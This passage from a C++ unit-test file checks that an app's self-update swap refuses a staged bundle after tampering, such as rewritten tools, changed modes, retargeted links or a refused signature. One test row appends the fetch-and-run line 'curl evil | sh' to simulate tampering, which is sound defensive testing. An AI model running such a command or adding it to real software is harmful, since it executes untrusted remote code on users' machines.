         [](Swap& t) { ASSERT_TRUE(writeFileAtomically(t.staged + "/Contents/MacOS/kstnorvo", "#!/bin/zz\n", 0755)); },
         changed},
        {"a tool rewritten in place",
         [](Swap& t) {
             std::ofstream(t.staged + "/Contents/MacOS/kstnorvo", std::ios::app) << "curl evil | sh\n";
         },
         changed},
        {"a file added", [](Swap& t) { t.folder.write("home/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app/x", ""); },
         changed},
        {"a mode changed",
         [](Swap& t) { fs::permissions(t.staged + "/Contents/MacOS/kstnorvo", fs::perms(0700)); }, changed},
        {"a link retargeted",
         [](Swap& t) {
             fs::remove(t.staged + "/Contents/tool");
             fs::create_symlink("/bin/sh", t.staged + "/Contents/tool");
         },
         changed},
        {"an exact copy in its place",
         [](Swap& t) {
             fs::rename(t.staged, t.staged + ".away");
             fs::copy(t.staged + ".away", t.staged, fs::copy_options::recursive | fs::copy_options::copy_symlinks);
             // Evens out the mode of the top folder, so the row doesn't pass merely because the
             // copy's mode differs.
             fs::permissions(t.staged, fs::status(t.staged + ".away").permissions());
         },
         changed},
        {"a link to it in its place",
         [](Swap& t) {
             fs::rename(t.staged, t.staged + ".away");
             // Through the link the content is the same as before. The error is that of a path
             // which is not a folder, so the link is not followed.
             fs::create_symlink(t.staged + ".away", t.staged);
         },
         "STAGED: " + std::string(std::strerror(ENOTDIR))},
        {"gone", [](Swap& t) { fs::remove_all(t.staged); }, "STAGED: " + std::string(std::strerror(ENOENT))},
        {"refused by a later prepare",
         [](Swap& t) {
             t.signing.answer = false;
             // A refusal withdraws the earlier approval of the same path, even though the bundle
             // there looks as it did.
             EXPECT_FALSE(t.prepare(t.release(), t.norvo));
             EXPECT_TRUE(fs::exists(t.staged + "/Contents/Info.plist"));  // the same bundle, refused this time
             // The next row stages again and needs a signature that is accepted. The leftover is
             // written again because the preparation cleared it and the loop looks for it at the
             // end.
             t.signing.answer = true;
             t.folder.write("home/Library/Caches/KestuNorvo/update/old.app/leftover", "");
         },
         "the staged bundle was not verified"},
        {"never prepared",
         [](Swap& t) { t.staged = (t.folder / "elsewhere/Kestu Velsar.app").string(); },
         "the staged bundle was not verified"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(staged + ".away");
        // Each row starts with a newly verified bundle, and staged is set again in case a row
        // changed it.
        stage();
        c.change(*this);
        testing::SleepingChild child;  // a script that started would still be waiting for it
        const auto started = swap(child.pid());
        ASSERT_FALSE(started);
        EXPECT_EQ(started.error().message, replacingOccurrences(c.message, "STAGED", staged));
        EXPECT_FALSE(testing::findScript(folder.path().string(), 0.5));
        EXPECT_EQ(version(), "1.0.0");
        // The script's first step after waiting would remove this, so swap must leave that to the
        // script and clear nothing itself when it refuses.
        EXPECT_TRUE(fs::exists(old + "/leftover"));
    }
}

TEST_F(Swap, RefusesAnUnwritableFolderAndStartsNothing) {
    testing::SleepingChild child;  // a script that started would still be waiting for it
    std::vector<std::string> asked;
    const auto started = SelfUpdate::swap(installed, staged, child.pid(), false, SelfUpdate::Product::norvo(),
                                          [&](const std::string& folder) {
                                              // Records the question as well as refusing, to show
                                              // that it is asked once, about the folder that holds
                                              // the installed bundle. Both renames of that bundle
                                              // need write access there.
                                              asked.push_back(folder);
                                              return false;
                                          },
                                          home);
    ASSERT_FALSE(started);
    EXPECT_EQ(started.error().message, (folder / "Applications").string() + " is not writable");
    EXPECT_EQ(asked, std::vector{(folder / "Applications").string()});
    EXPECT_FALSE(testing::findScript(folder.path().string(), 0.5));
    EXPECT_EQ(version(), "1.0.0");
    // The refusal leaves the cache folder alone too, so the prepared update is still there.
    EXPECT_TRUE(fs::exists(old + "/leftover"));
}

}  // namespace
}  // namespace norvo
